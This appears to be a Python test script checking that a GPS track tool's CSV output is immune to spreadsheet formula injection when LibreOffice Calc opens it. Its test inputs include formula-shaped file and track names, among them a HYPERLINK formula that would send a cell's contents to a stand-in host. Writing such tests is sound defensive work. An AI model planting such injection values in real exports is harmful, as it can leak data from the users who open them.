#!/usr/bin/env python3
"""gpxtrack's CSV document and trip table as LibreOffice Calc reads them.

Files and tracks named like formulas (=1+2.txt, +1, -2, @SUM(A1), a
HYPERLINK with quotes and a comma) and a name with those characters
inside it are written as CSV, and every CSV is read by one headless
soffice, formulas evaluated, into flat ODS: no cell may be a formula, each
name must come back as the text the CSV holds, and the numbers (negative
coordinates among them) as the numbers they are.
  check_spreadsheets.py GPXTRACK TRACK_TEXT PCX5
Run in a scratch folder; exits 77 where soffice is missing outside CI.
"""
import csv
import os
import shutil
import subprocess
import sys
import tempfile
import xml.etree.ElementTree as ET

TABLE = "urn:oasis:names:tc:opendocument:xmlns:table:1.0"
OFFICE = "urn:oasis:names:tc:opendocument:xmlns:office:1.0"
TEXT = "urn:oasis:names:tc:opendocument:xmlns:text:1.0"

# The names that start like formulas, and one that holds their characters inside it.
TEXT_FILE_NAMES = ["=1+2.txt", "+1.txt", "-2.txt", "@SUM(A1).txt", "a=b+c-d@e.txt"]
TRACK_NAMES = ['=HYPERLINK("http://example.invalid/?"&A1,"open")', "-12", "x-y"]
FORMULA_STARTS = "=+-@\t\r"

# The columns read as numbers, and those read as text, by the CSV's header.
NUMBER_COLUMNS = {"track", "segment", "latitude", "longitude", "elevation", "distance_km", "average_kmh",
                  "max_kmh", "points", "segments"}
TEXT_COLUMNS = {"name", "file"}


def fail(message):
    print(f"check_spreadsheets: {message}")
    sys.exit(1)


def named_pcx5(source, target):
    """The PCX5 file with its one track cut into tracks named by H TN records."""
    with open(source, encoding="ascii", newline="") as f:
        lines = f.read().split("\r\n")
    header = next(i for i, line in enumerate(lines) if line.startswith("H  LATITUDE"))
    records = [i for i, line in enumerate(lines) if line.startswith("T  ")]
    out = lines[:header]
    per_track = max(1, len(records) // len(TRACK_NAMES))
    for n, name in enumerate(TRACK_NAMES):
        out += [f"H  TN {name}", lines[header]]
        last = len(records) if n == len(TRACK_NAMES) - 1 else (n + 1) * per_track
        out += [lines[i] for i in records[n * per_track:last]]
    with open(target, "w", encoding="ascii", newline="") as f:
        f.write("\r\n".join(out) + "\r\n")


def gpxtrack(program, *arguments):
    return subprocess.run([program, *arguments], check=True, capture_output=True).stdout


def rows_of_sheet(path):
    """The first sheet's rows, each a list of (value type, value, text, formula) with repeats spelt out."""
    table = ET.parse(path).getroot().find(f".//{{{TABLE}}}table")
    rows = []
    for row in table.iter(f"{{{TABLE}}}table-row"):
        cells = []
        for cell in row:
            if cell.tag not in (f"{{{TABLE}}}table-cell", f"{{{TABLE}}}covered-table-cell"):
                continue
            text = "\n".join("".join(p.itertext()) for p in cell.findall(f"{{{TEXT}}}p"))
            value = (cell.get(f"{{{OFFICE}}}value-type"), cell.get(f"{{{OFFICE}}}value"), text,
                     cell.get(f"{{{TABLE}}}formula"))
            cells += [value] * int(cell.get(f"{{{TABLE}}}number-columns-repeated", "1"))
        empty = all(c[0] is None and c[2] == "" for c in cells)
        # Calc may fill its grid with a million empty rows in one: they are no rows of the CSV.
        rows += [cells] * (1 if empty else int(row.get(f"{{{TABLE}}}number-rows-repeated", "1")))
    while rows and all(c[0] is None and c[2] == "" for c in rows[-1]):
        rows.pop()
    return rows


def check_against_csv(csv_path, ods_path):
    with open(csv_path, encoding="utf-8-sig", newline="") as f:
        table = list(csv.reader(f))
    header = table[0]
    sheet = rows_of_sheet(ods_path)
    if len(sheet) != len(table):
        fail(f"{ods_path}: {len(sheet)} rows, the CSV has {len(table)}")
    for r, (fields, cells) in enumerate(zip(table, sheet), start=1):
        for column, field in enumerate(fields):
            kind, value, text, formula = cells[column] if column < len(cells) else (None, None, "", None)
            where = f"{os.path.basename(csv_path)} row {r} column {header[column]}"
            if formula is not None:
                fail(f"{where}: {field!r} was read as the formula {formula!r}")
            if r == 1:
                continue
            if header[column] in TEXT_COLUMNS:
                # Calc shows the text mark as written; a reader that hides it shows the name itself.
                marked = len(field) > 1 and field[0] == "'" and field[1] in FORMULA_STARTS
                if kind != "string" or (text != field and not (marked and text == field[1:])):
                    fail(f"{where}: {field!r} came back as {kind} {text!r}")
            elif header[column] in NUMBER_COLUMNS and field != "":
                if kind != "float" or float(value) != float(field):
                    fail(f"{where}: the number {field!r} came back as {kind} {value!r}")


def main():
    program, track_text, pcx5 = (os.path.realpath(a) for a in sys.argv[1:4])
    soffice = shutil.which("soffice")
    if soffice is None:
        if os.environ.get("CI"):
            fail("soffice missing in CI")
        print("soffice (libreoffice-calc-nogui) missing: the spreadsheet part skipped")
        sys.exit(77)
    work = os.path.realpath("spreadsheets")
    os.makedirs(work, exist_ok=True)
    inputs = []
    for name in TEXT_FILE_NAMES:
        shutil.copyfile(track_text, os.path.join(work, name))
        inputs.append(os.path.join(work, name))
    named_pcx5(pcx5, os.path.join(work, "named.pcx"))
    inputs.append(os.path.join(work, "named.pcx"))
    tables = []
    for i, path in enumerate(inputs):
        tables.append(os.path.join(work, f"document{i}.csv"))
        with open(tables[-1], "wb") as f:
            f.write(gpxtrack(program, "--format=csv", path))
    tables.append(os.path.join(work, "trips.csv"))
    with open(tables[-1], "wb") as f:
        f.write(gpxtrack(program, "--summary", *inputs))
    # The names that start like formulas must reach the CSVs, or the check would prove nothing.
    written = "".join(open(t, encoding="utf-8-sig").read() for t in tables)
    for name in ["'=1+2.txt", "'+1.txt", "'-2.txt", "'@SUM(A1).txt", "a=b+c-d@e.txt", "'=HYPERLINK(", "'-12"]:
        if name not in written:
            fail(f"{name!r} is in none of the CSVs")
    # One start of soffice for every file: a fresh profile, UTF-8, quoted fields, formulas evaluated
    # (the 13th option), so that any field Calc would take for a formula becomes one.
    with tempfile.TemporaryDirectory() as profile:
        subprocess.run([soffice, f"-env:UserInstallation=file://{profile}", "--headless",
                        "--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,-1,true",
                        "--convert-to", "fods", "--outdir", work, *tables],
                       check=True, capture_output=True, timeout=300)
    for table in tables:
        ods = os.path.splitext(table)[0] + ".fods"
        if not os.path.exists(ods):
            fail(f"soffice wrote no {os.path.basename(ods)}")
        check_against_csv(table, ods)
    print(f"LibreOffice Calc reads {len(tables)} CSVs with no formula, names as text and numbers as numbers")


if __name__ == "__main__":
    main()
